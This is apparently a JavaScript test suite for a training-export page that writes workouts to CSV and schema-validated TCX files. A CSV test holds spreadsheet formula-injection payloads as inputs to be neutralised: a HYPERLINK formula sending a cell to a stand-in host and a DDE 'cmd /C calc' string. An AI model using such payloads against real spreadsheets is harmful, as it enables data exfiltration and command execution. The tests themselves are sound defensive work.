'use strict';
// The files a training is saved as: CSV with the samples as they came, printable only; TCX valid
// against the project's schema, one track point per second, and no number a reader cannot take.
const test = require('node:test');
const assert = require('node:assert');
const childProcess = require('child_process');
const fs = require('fs');
const os = require('os');
const path = require('path');
const { loadScripts } = require('./load-scripts.cjs');

const page = loadScripts();
const START = Date.UTC(2026, 11, 17, 8, 0, 0);
const SCHEMA = process.env.QUORVANE_TCX_SCHEMA || path.join(__dirname, '..', 'tcx-v2-subset.xsd');

function answer(fields) {
    return { text: Object.entries(fields).map(([k, v]) => k + ';' + v + '\r\n').join('') + '\r\n' };
}

function values(s, more = {}) {
    const two = (n) => String(n).padStart(2, '0');
    return Object.assign({ Trainingzeit: '00:' + two(Math.floor(s / 60)) + ':' + two(s % 60),
                           Strecke: (s * 0.018).toFixed(2).replace('.', ','), Tempo: '7,1',
                           Energie: (s * 0.0594).toFixed(1).replace('.', ','), Puls: '92',
                           Statuszeile1: '17.12.2026 09:00:00' }, more);
}

// Answers at the given milliseconds of the page's clock since START.
function record(list) {
    let state = page.neuerZustand();
    for (const [ms, fields] of list) { state = page.nextState(state, answer(fields), START + ms); }
    return state;
}

function validate(tcx) {
    const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'quorvane-tcx-'));
    const file = path.join(folder, 'training.tcx');
    fs.writeFileSync(file, tcx);
    const run = childProcess.spawnSync('xmllint', ['--noout', '--schema', SCHEMA, file], { encoding: 'utf8' });
    fs.rmSync(folder, { recursive: true, force: true });
    assert.ok(!run.error, 'xmllint did not run: `make test` installs libxml2-utils');
    assert.strictEqual(run.status, 0, run.stderr);
}

function texts(xml, name) {
    return [...xml.matchAll(new RegExp('<' + name + '>([^<]*)</' + name + '>', 'g'))].map((m) => m[1]);
}

test('CSV: the wire\'s keys, one row per sample, no control bytes, quoted where needed', () => {
    const state = record([
        [0, values(0)],
        [1000, values(1, { Stz2S: 'Intervall "2";\u0000von\u001b4' })],
        [2000, values(2, { Strecke: '1,7e308', Stz2: ' ' })],
    ]);
    const csv = page.alsCsv(state.training);
    const lines = csv.split('\r\n');
    assert.deepStrictEqual(lines, [
        'Trainingzeit;Strecke;Tempo;Energie;Puls;Statuszeile1;Stz2S;Stz2',
        '00:00:00;0,00;7,1;0,0;92;17.12.2026 09:00:00;;',
        '00:00:01;0,02;7,1;0,1;92;17.12.2026 09:00:00;"Intervall ""2"";von4";',
        '00:00:02;1,7e308;7,1;0,1;92;17.12.2026 09:00:00;;',
        '',
    ]);
    assert.ok(!/[\u0000-\u0009\u000b\u000c\u000e-\u001f\u007f]/.test(csv));
    // Whatever an older page left in storage goes out printable as well.
    const stored = { schluessel: ['Stz2S\u0000'], zeilen: [[0, 'a\u0000\u0007b']] };
    assert.strictEqual(page.alsCsv(stored), 'Stz2S\r\nab\r\n');
});

test('CSV: a text a spreadsheet would run as a formula is written as text; numbers stay numbers', () => {
    const cases = [
        // [value as it came, field in the file]
        ['=HYPERLINK("http://x.test/?"&A1;"Hilfe")', '"\'=HYPERLINK(""http://x.test/?""&A1;""Hilfe"")"'],
        ['=1+1', '"\'=1+1"'],
        ['+49 170 1234', '"\'+49 170 1234"'],
        ['-2+3+cmd|\' /C calc\'!A0', '"\'-2+3+cmd|\' /C calc\'!A0"'],
        ['@SUMME(1;2)', '"\'@SUMME(1;2)"'],
        ['-', '"\'-"'],
        ['+1', '"\'+1"'],
        ['-12,5', '-12,5'], ['-3', '-3'], ['-0.25', '-0.25'], ['7,1', '7,1'],
        ['00:12:31', '00:12:31'], ['Stufe -3', 'Stufe -3'], ['a=b', 'a=b'],
        ['Intervall "2"', '"Intervall ""2"""'],
    ];
    for (const [value, field] of cases) {
        assert.strictEqual(page.csvFeld(value), field, value);
    }
    // A tab or a line break in front is no way round it: it is never written.
    assert.strictEqual(page.csvFeld('\t=1+1'), '"\'=1+1"');
    assert.strictEqual(page.csvFeld('\r\n=1+1'), '"\'=1+1"');
    const state = record([[0, values(0, { Stz2S: '=1+1', Statuszeile1: '@A1' })]]);
    assert.deepStrictEqual(page.alsCsv(state.training).split('\r\n')[1],
                           '00:00:00;0,00;7,1;0,0;92;"\'@A1";"\'=1+1"');
});

test('TCX: valid, one point per second, the workout\'s own distance and time', () => {
    // Two answers in one second (a reload, a retry), a gap, and odd values in between.
    const state = record([
        [0, values(100)], [1000, values(101)], [1400, values(101)], [2000, values(102)],
        [3000, values(103, { Strecke: '1,7e308', Puls: '100000' })],
        [4000, values(104, { Puls: '1111111111111111111111111111111111111111' })],
        [5000, values(105, { Trainingzeit: '-00:00:05' })],
        [6000, values(106)], [9000, values(109)],
    ]);
    const tcx = page.alsTcx(state.auswertung);
    validate(tcx);
    const times = texts(tcx, 'Time');
    assert.deepStrictEqual(times, ['2026-12-17T08:00:00Z', '2026-12-17T08:00:01Z', '2026-12-17T08:00:02Z',
                                   '2026-12-17T08:00:04Z', '2026-12-17T08:00:06Z', '2026-12-17T08:00:09Z']);
    assert.deepStrictEqual(texts(tcx, 'TotalTimeSeconds'), ['9']);
    const distances = texts(tcx, 'DistanceMeters').map(Number);
    assert.strictEqual(distances[1], 0);
    assert.ok(Math.abs(distances[0] - 9 * 18) <= 10, String(distances[0]));
    assert.strictEqual(distances[0], distances[distances.length - 1]);
    assert.ok(!/Infinity|NaN|e\+/.test(tcx), tcx);
    // The mean and the highest pulse, then the track points but the one with an odd pulse.
    assert.deepStrictEqual(texts(tcx, 'Value'), ['92', '92', '92', '92', '92', '92', '92']);
});

test('TCX: a long training with a restart of the program is still valid', () => {
    const list = [];
    for (let s = 0; s < 600; s++) { list.push([s * 1000, values(s)]); }
    for (let s = 0; s < 60; s++) { list.push([(620 + s) * 1000, values(s)]); }
    const state = record(list);
    assert.strictEqual(state.auswertung.neustarts, 1);
    const tcx = page.alsTcx(state.auswertung);
    validate(tcx);
    assert.strictEqual((tcx.match(/<Trackpoint>/g) || []).length, 660);
    assert.deepStrictEqual(texts(tcx, 'TotalTimeSeconds'), [String(599 + 59)]);
});

test('file names after the local start of the training', () => {
    const name = page.dateiname({ beginn: new Date(2026, 11, 16, 15, 45).getTime() }, 'tcx', 0);
    assert.strictEqual(name, 'training-2026-12-16-1545.tcx');
});
